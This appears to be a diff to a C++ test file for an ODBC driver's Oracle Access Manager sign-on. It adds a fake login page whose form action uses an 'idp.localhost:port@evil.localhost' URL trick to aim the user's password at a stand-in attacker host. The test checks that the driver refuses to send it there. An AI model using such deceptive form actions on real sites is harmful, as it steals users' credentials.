@@ -28,12 +28,19 @@ namespace
 const std::string kPassword = "s3cr&t=+%pw";
 const std::string kQuery = "SELECT \"T\".\"Id\" AS \"Id\", \"T\".\"Name\" AS \"Name\" FROM \"Sales\".\"T\"";
 
-std::string idpScenario(int biPort)
+// The access manager; `action` is its login form's action. evil.localhost
+// answers a post of the credentials the way the access manager does.
+std::string idpScenario(int biPort, const std::string& action = "/oam/server/auth_cred_submit")
 {
     const std::string back = "http://127.0.0.1:" + std::to_string(biPort) + "/analytics/?token=ok";
     return R"({"routes": [
+ {"host": "evil.localhost", "path": "/oam/server/auth_cred_submit", "method": "POST", "status": 302,
+  "headers": [["Set-Cookie", "OAM_ID=idpSess77; Path=/"], ["Location", ")" +
+           back + R"("]]},
  {"host": "idp.localhost", "path": "/oam/server/obrareq.cgi", "status": 200,
-  "body": "<html><head><title>Sign in</title></head><body><form id=\"loginData\" action=\"/oam/server/auth_cred_submit\" method=\"post\"><input type=\"hidden\" name=\"request_id\" value=\"r1\"><input type=\"text\" id=\"username\" name=\"username\"><input type=\"password\" id=\"password\" name=\"password\"></form></body></html>"},
+  "body": "<html><head><title>Sign in</title></head><body><form id=\"loginData\" action=\")" +
+           action +
+           R"(\" method=\"post\"><input type=\"hidden\" name=\"request_id\" value=\"r1\"><input type=\"text\" id=\"username\" name=\"username\"><input type=\"password\" id=\"password\" name=\"password\"></form></body></html>"},
  {"host": "idp.localhost", "path": "/oam/server/auth_cred_submit", "method": "POST",
   "when_form": {"username": "alice", "password": "s3cr&t=+%pw", "request_id": "r1"}, "status": 302,
   "headers": [["Set-Cookie", "OAM_ID=idpSess77; Path=/"], ["Set-Cookie", "BIGipServeridentity=idpLb77"], ["Location", ")" +
@@ -176,6 +183,45 @@ TEST(SsoEndToEnd, RejectedCredentialsFailTheConnectWithARecord)
     const CommandResult r = runCommand("isql -v -b qv alice wrong", env, kQuery + "\n");
     EXPECT_NE(0, r.exitCode);
     EXPECT_NE(std::string::npos, r.output.find("28000")) << r.output;
+    for (const std::string& line : bi.logLines())
+        EXPECT_EQ(std::string::npos, line.find("\"operation\":\"logon\"")) << "no BI logon without the sign-on";
+}
+
+// A login page whose form names another server, behind the access
+// manager's own name: the connect fails naming both servers, and the other
+// server receives nothing (it would have let the user in).
+TEST(SsoEndToEnd, AccessManagerFormNamingAnotherServerGetsNoPassword)
+{
+    TempDir dir, fakeDir;
+    ::setenv("ALLUSERSPROFILE", dir.str().c_str(), 1);
+    SSOTable ssoSegment(kSSOSegmentName, true);
+    const int biPort = unusedLocalPort();
+    FakeWebSite idp(
+        idpScenario(biPort, "http://idp.localhost:{port}@evil.localhost:{port}/oam/server/auth_cred_submit"), false);
+    ASSERT_TRUE(idp.start());
+    fakebi::FakeBiProcess::Options options;
+    options.folder = fakeDir.str();
+    options.scenarioJson = biScenario(idp.httpPort());
+    options.port = biPort;
+    fakebi::FakeBiProcess bi(options);
+    bi.start();
+    writeFile(dir.path() / "odbcinst.ini", std::string("[Quorvane Driver]\nDriver=") + QV_DRIVER_PATH + "\n");
+    writeFile(dir.path() / "odbc.ini",
+              "[qv]\nDriver=Quorvane Driver\nSERVER=127.0.0.1\nPORT=" + std::to_string(biPort) +
+                  "\nUseSSO=Yes\nSSOProvider=OAM (Oracle Access Manager)\n");
+    const std::map<std::string, std::string> env = {
+        {"ODBCSYSINI", dir.str()}, {"ODBCINI", (dir.path() / "odbc.ini").string()}, {"ALLUSERSPROFILE", dir.str()}};
+
+    const CommandResult r = runCommand("isql -v -b qv alice '" + kPassword + "'", env, kQuery + "\n");
+    EXPECT_NE(0, r.exitCode) << r.output;
+    const std::string port = std::to_string(idp.httpPort());
+    EXPECT_NE(std::string::npos, r.output.find("http://idp.localhost:" + port)) << r.output;
+    EXPECT_NE(std::string::npos, r.output.find("http://evil.localhost:" + port)) << r.output;
+    EXPECT_EQ(std::string::npos, r.output.find("invalid User Name or Password")) << r.output;
+    for (const FakeRequest& request : idp.requests()) {
+        EXPECT_EQ(std::string::npos, request.host.find("evil")) << request.method << " " << request.target;
+        EXPECT_NE("POST", request.method) << request.target;
+    }
     for (const std::string& line : bi.logLines())
         EXPECT_EQ(std::string::npos, line.find("\"operation\":\"logon\"")) << "no BI logon without the sign-on";
 }
